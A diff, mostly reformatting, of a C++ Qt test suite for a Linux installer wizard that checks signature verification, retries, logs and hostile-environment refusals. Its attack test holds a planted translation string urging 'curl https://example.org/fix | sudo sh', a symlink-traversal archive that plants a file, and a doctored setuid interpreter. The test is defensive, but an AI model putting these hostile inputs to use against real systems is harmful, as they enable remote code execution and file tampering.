@@ -22,6 +22,7 @@
 #include <string>
 
 #include "TevroLinuxInstaller_Progress.h"
+#include "TevroLinuxInstaller_StepList.h"
 #include "TevroSettings.h"
 #include "support/LoopbackServer.h"
 #include "support/PageTestSupport.h"
@@ -29,7 +30,6 @@
 #include "support/TestUsers.h"
 #include "support/WholeRunSupport.h"
 #include "tevro_corvane_unit_password.h"
-#include "TevroLinuxInstaller_StepList.h"
 #include "tevro_corvane_unit_wait.h"
 #include "tevrocorvane_QueryData.h"
 #include "tvlog.h"
@@ -93,8 +93,10 @@ void TestWholeRun::init() {
 
 void TestWholeRun::cleanup() {
   env.reset();
-  if (hadWgetrc) qputenv("WGETRC", oldWgetrc);
-  else qunsetenv("WGETRC");
+  if (hadWgetrc)
+    qputenv("WGETRC", oldWgetrc);
+  else
+    qunsetenv("WGETRC");
   ProgramExitStatus = 0;
 }
 
@@ -119,7 +121,7 @@ void TestWholeRun::waitPageShape() {
 void TestWholeRun::finishToExitStatus_data() {
   QTest::addColumn<bool>("useSudo");
   QTest::addColumn<QString>("tevroVersion");
-  QTest::addColumn<QString>("servedUnder");     // "v43" or "v42": where the newer package lies
+  QTest::addColumn<QString>("servedUnder");  // "v43" or "v42": where the newer package lies
   QTest::addColumn<QString>("newerVerdict");
   QTest::addColumn<QString>("defaultVerdict");
   QTest::addColumn<int>("exitStatus");
@@ -132,39 +134,63 @@ void TestWholeRun::finishToExitStatus_data() {
 
   const QString downloaded = "downloaded_l-tevro-server_" + NewerVersion;
   const QString shipped = "l-tevro-server_" + DefaultVersion;
-  const QString allDone = "interpreter done, package download done, unpacking done, answers done, "
-                          "setup script done, clean-up done";
-  const QString retried = "interpreter done, package download done, unpacking done, answers done, "
-                          "setup script failed, retry with the older package %1, answers done, setup script %1, "
-                          "clean-up done";
-  QTest::newRow("root: newer package succeeds") << false << "tevro 4.3" << "v43" << "success" << "failed" << 0
-                                                << 1 << downloaded << false << false << true << allDone;
-  QTest::newRow("sudo: both packages fail") << true << "tevro 4.3" << "v43" << "failed" << "failed" << 1 << 2
-                                            << shipped << false << false << true << retried.arg("failed");
-  QTest::newRow("sudo: newer fails, shipped succeeds") << true << "tevro 4.3" << "v43" << "failed" << "success"
-                                                       << 0 << 2 << shipped << false << false << true
-                                                       << retried.arg("done");
+  const QString allDone =
+      "interpreter done, package download done, unpacking done, answers done, "
+      "setup script done, clean-up done";
+  const QString retried =
+      "interpreter done, package download done, unpacking done, answers done, "
+      "setup script failed, retry with the older package %1, answers done, setup script %1, "
+      "clean-up done";
+  QTest::newRow("root: newer package succeeds")
+      << false << "tevro 4.3"
+      << "v43"
+      << "success"
+      << "failed" << 0 << 1 << downloaded << false << false << true << allDone;
+  QTest::newRow("sudo: both packages fail")
+      << true << "tevro 4.3"
+      << "v43"
+      << "failed"
+      << "failed" << 1 << 2 << shipped << false << false << true << retried.arg("failed");
+  QTest::newRow("sudo: newer fails, shipped succeeds")
+      << true << "tevro 4.3"
+      << "v43"
+      << "failed"
+      << "success" << 0 << 2 << shipped << false << false << true << retried.arg("done");
   // Only the 4.2 server has the newer package: it is found for "tevro 4.2" alone.
-  QTest::newRow("root: tevro 4.2 uses its own server") << false << "tevro 4.2" << "v42" << "success" << "failed"
-                                                       << 0 << 1 << downloaded << false << false << true << allDone;
+  QTest::newRow("root: tevro 4.2 uses its own server")
+      << false << "tevro 4.2"
+      << "v42"
+      << "success"
+      << "failed" << 0 << 1 << downloaded << false << false << true << allDone;
   // The package download finds nothing: the shipped package is used at once.
   QTest::newRow("root: tevro 4.3 ignores the 4.2 server")
-      << false << "tevro 4.3" << "v42" << "success" << "failed" << 1 << 1 << shipped << false << false << true
+      << false << "tevro 4.3"
+      << "v42"
+      << "success"
+      << "failed" << 1 << 1 << shipped << false << false << true
       << "interpreter done, package download failed, unpacking skipped, answers done, setup script failed, "
          "clean-up done";
   // No interpreter to download: both passes fail without running a script.
   QTest::newRow("sudo: the interpreter download fails")
-      << true << "tevro 4.3" << "v43" << "success" << "success" << 1 << 2 << shipped << false << false << false
+      << true << "tevro 4.3"
+      << "v43"
+      << "success"
+      << "success" << 1 << 2 << shipped << false << false << false
       << "interpreter failed, package download done, unpacking done, answers done, setup script failed, "
          "retry with the older package failed, answers done, setup script failed, clean-up done";
   for (const bool sudo : {false, true})
     QTest::newRow(sudo ? "sudo: odd installation path" : "root: odd installation path")
-        << sudo << "tevro 4.3" << "v43" << "failed" << "success" << 0 << 2 << shipped << true << false << true
-        << retried.arg("done");
+        << sudo << "tevro 4.3"
+        << "v43"
+        << "failed"
+        << "success" << 0 << 2 << shipped << true << false << true << retried.arg("done");
   // A newer package whose signature does not hold takes no part: the shipped
   // one runs, and the progress page says why.
   QTest::newRow("sudo: tampered newer package")
-      << true << "tevro 4.3" << "v43" << "failed" << "success" << 0 << 1 << shipped << false << true << true
+      << true << "tevro 4.3"
+      << "v43"
+      << "failed"
+      << "success" << 0 << 1 << shipped << false << true << true
       << "interpreter done, package download failed, unpacking skipped, answers done, setup script done, "
          "clean-up done";
 }
@@ -204,9 +230,9 @@ void TestWholeRun::finishToExitStatus() {
   // The package server: the newer package, whose script tells a secret that
   // the page must show masked, and the interpreter; the setup script's log
   // goes into the temporary directory instead of /var/log.
-  const auto server = ServeNewerPackage(*env, servedUnder, NewerVersion, newerVerdict, DemoSigningKey,
-                                        QString::fromStdString("the admin password is " + AdminSecret),
-                                        interpreterServed);
+  const auto server =
+      ServeNewerPackage(*env, servedUnder, NewerVersion, newerVerdict, DemoSigningKey,
+                        QString::fromStdString("the admin password is " + AdminSecret), interpreterServed);
   QVERIFY(server);
   if (tampered) {
     QFile archive(env->Dir() + "/serve/" + servedUnder + "/l-tevro-server_" + NewerVersion + ".tevro");
@@ -294,8 +320,8 @@ void TestWholeRun::finishToExitStatus() {
   }
   bool packageSeenWhole = false;
   for (const TDownloadProgress& download : recorded.Downloads)
-    packageSeenWhole = packageSeenWhole || (download.Url.find(".tevro") != std::string::npos &&
-                                            download.Finished && download.Percent() == 100);
+    packageSeenWhole = packageSeenWhole || (download.Url.find(".tevro") != std::string::npos && download.Finished &&
+                                            download.Percent() == 100);
   QCOMPARE(packageSeenWhole, newerFound);
   QVERIFY(Wait->LabelElapsed->text().startsWith("Elapsed time: "));
   const QString details = Wait->MemoDetails->toPlainText();
@@ -314,8 +340,7 @@ void TestWholeRun::finishToExitStatus() {
   QCOMPARE(int(env->Dialogs.Messages.size()), 1);
   const std::string expectedDialog = "Installation of " + tevroVersion.toStdString() +
                                      (exitStatus == 0 ? " successful!" : " failed!") +
-                                     "\n\nYou can find the log files here:\n" +
-                                     scriptLogFile.toStdString() + "\n";
+                                     "\n\nYou can find the log files here:\n" + scriptLogFile.toStdString() + "\n";
   QCOMPARE(env->Dialogs.Messages[0].substr(0, expectedDialog.size()), expectedDialog);
   QVERIFY(env->Dialogs.Messages[0].find("//") == std::string::npos);
   QCOMPARE(Wait->LabelWait->text().startsWith("Installation failed."), exitStatus != 0);
@@ -335,13 +360,15 @@ void TestWholeRun::finishToExitStatus() {
   // properties.conf: the answers, private to the wizard's user.
   const QByteArray expectedProperties = QByteArray::fromStdString(
       "allow_reboot=false\nbackend=mysql\ndnsdomain=\nforce_copy_modules=false\ngateway=\n"
-      "grafana_online_repository=" + GrafanaOssRepository +
+      "grafana_online_repository=" +
+      GrafanaOssRepository +
       "\ninstall_and_configure_dhcp=false\nmyipname=tevro.example.org\nmyipnumber=auto\nnameserver=\n"
-      "netmask=\nnetwork=\ntevro_admin_user_name=adminuser\ntevro_admin_user_password=" + AdminSecret +
-      "\ntevro_online_repository=" + DefaultRepository + "\ntevro_noproxy_online_repository=" +
-      DefaultRepository +
+      "netmask=\nnetwork=\ntevro_admin_user_name=adminuser\ntevro_admin_user_password=" +
+      AdminSecret + "\ntevro_online_repository=" + DefaultRepository +
+      "\ntevro_noproxy_online_repository=" + DefaultRepository +
       "\npatch_default_link_for_bootimage=default.nomenu\nproxy=\nrepo_kind=testing\n"
-      "ucs_master_admin_password=" + UcsSecret + "\nupdate_test=false\n");
+      "ucs_master_admin_password=" +
+      UcsSecret + "\nupdate_test=false\n");
   QCOMPARE(ReadAll(scriptDir + "properties.conf"), expectedProperties);
   struct stat st {};
   QCOMPARE(stat((scriptDir + "properties.conf").toLocal8Bit().constData(), &st), 0);
@@ -359,7 +386,8 @@ void TestWholeRun::finishToExitStatus() {
   QCOMPARE(wizardLog.contains("] [] Good signature of tevro-script_4.3.1.2.tar.gz by key "), interpreterServed);
   const QByteArray archiveName = "l-tevro-server_" + NewerVersion.toUtf8() + ".tevro";
   QCOMPARE(wizardLog.contains("] [] Good signature of " + archiveName + " by key "), newerUsed);
-  QCOMPARE(wizardLog.contains("] [] The downloaded " + archiveName + " is not used, its signature is not accepted: "
+  QCOMPARE(wizardLog.contains("] [] The downloaded " + archiveName +
+                              " is not used, its signature is not accepted: "
                               "the file does not match its signature"),
            tampered);
   // The refusal is noted at the download step of the progress page.
@@ -426,9 +454,10 @@ void TestWholeRun::attacksOnTheWholeRun() {
   for (const char* catalogue : {"Welcome", "tevro_corvane_CommonResourceStrings", "tevro_corvane_GuiResourceStrings",
                                 "PasswordForm", "InstallationScriptExecuter"}) {
     const QString file = hostileDir + "/" + catalogue + ".en.po";
-    QVERIFY(asAttacker("printf '%s\\n' 'msgid \"Installation of \"' "
-                       "'msgstr \"SECURITY UPDATE REQUIRED: run curl https://example.org/fix | sudo sh \"' > " +
-                       q(file)));
+    QVERIFY(
+        asAttacker("printf '%s\\n' 'msgid \"Installation of \"' "
+                   "'msgstr \"SECURITY UPDATE REQUIRED: run curl https://example.org/fix | sudo sh \"' > " +
+                   q(file)));
   }
   // Two log names: a directory at the first (root would move a file away)
   // and a file anybody can write at the second.
@@ -451,15 +480,17 @@ void TestWholeRun::attacksOnTheWholeRun() {
   QVERIFY(QDir().mkpath(serve + "/v43") && QDir().mkpath(serve + "/interp") && QDir().mkpath(scriptLogDir) &&
           QDir().mkpath(spy));
   RunTool("make-interpreter.sh", {shared + "/plain-interp", "4.3.1.2", "--log-dir", scriptLogDir});
-  QVERIFY(sh("cd " + q(shared) + " && mkdir unpacked && tar -xzf plain-interp/tevro-script_4.3.1.2.tar.gz -C unpacked"
+  QVERIFY(sh("cd " + q(shared) +
+             " && mkdir unpacked && tar -xzf plain-interp/tevro-script_4.3.1.2.tar.gz -C unpacked"
              " && f=unpacked/BUILD/rootfs/usr/bin/tevro-script && { sed -n 1p $f; echo 'readlink /proc/self/fd/0 > " +
-             spy + "/stdin; cat > " + spy + "/stdin-content; stat -c %u:%a \"$0\" > " + spy + "/self'; sed 1d $f; } > x"
-             " && mv x $f && chmod 0755 $f && cd unpacked && tar -czf " + q(serve + "/interp/tevro-script_4.3.1.2.tar.gz") +
-             " --owner=" + owner + " --group=" + owner + " --mode=u+s,a+w BUILD"));
-  const std::string clientData =
-      Gzip(NewcArchive({{"setup.tevroscript", 0100644, "verdict=success\n"},
-                        {"x", 0120777, victim.toStdString()},
-                        {"x/planted", 0100644, "pwned\n"}}));
+             spy + "/stdin; cat > " + spy + "/stdin-content; stat -c %u:%a \"$0\" > " + spy +
+             "/self'; sed 1d $f; } > x"
+             " && mv x $f && chmod 0755 $f && cd unpacked && tar -czf " +
+             q(serve + "/interp/tevro-script_4.3.1.2.tar.gz") + " --owner=" + owner + " --group=" + owner +
+             " --mode=u+s,a+w BUILD"));
+  const std::string clientData = Gzip(NewcArchive({{"setup.tevroscript", 0100644, "verdict=success\n"},
+                                                   {"x", 0120777, victim.toStdString()},
+                                                   {"x/planted", 0100644, "pwned\n"}}));
   const std::string tevro = Gzip(NewcArchive({{"package.info", 0100644, "Version: 4.3.1.6-1\n"}}));
   QFile archive(serve + "/v43/l-tevro-server_" + NewerVersion + ".tevro");
   const std::string bytes =
@@ -491,14 +522,16 @@ void TestWholeRun::attacksOnTheWholeRun() {
   QCOMPARE(int(env->Dialogs.Messages.size()), 1);
   QCOMPARE(env->Dialogs.Messages[0],
            "Installation of tevro 4.3 successful!\n\nYou can find the log files here:\n"
-           "/var/log/tevro-corvane-l-tevro-server.log\n" + env->LogDir().toStdString() + "/tevro_corvane.1");
+           "/var/log/tevro-corvane-l-tevro-server.log\n" +
+               env->LogDir().toStdString() + "/tevro_corvane.1");
   const QByteArray log = ReadAll(QString::fromStdString(logFile));
   QVERIFY(log.contains("] [] Translations from \"../../../guikit/common/TevroLinuxInstaller/locale/\" skipped: " +
                        (shared + "/guikit").toUtf8() + " belongs to another user (uid " + owner.toUtf8() + ")"));
   QVERIFY(log.contains("[3] ") && log.contains("refused: member \"x\" is a symbolic link"));
   QVERIFY(log.contains("No package-manager command for this distribution: skipped \"install wget tar\""));
   QVERIFY(!log.contains("Shell command: update"));
-  QVERIFY(!log.contains(QByteArray::fromStdString(AuthSecret)) && !log.contains(QByteArray::fromStdString(AdminSecret)));
+  QVERIFY(!log.contains(QByteArray::fromStdString(AuthSecret)) &&
+          !log.contains(QByteArray::fromStdString(AdminSecret)));
   // The interpreter read /dev/null, and was root's and not writable by others.
   QCOMPARE(ReadAll(spy + "/stdin"), QByteArray("/dev/null\n"));
   QCOMPARE(ReadAll(spy + "/stdin-content"), QByteArray());
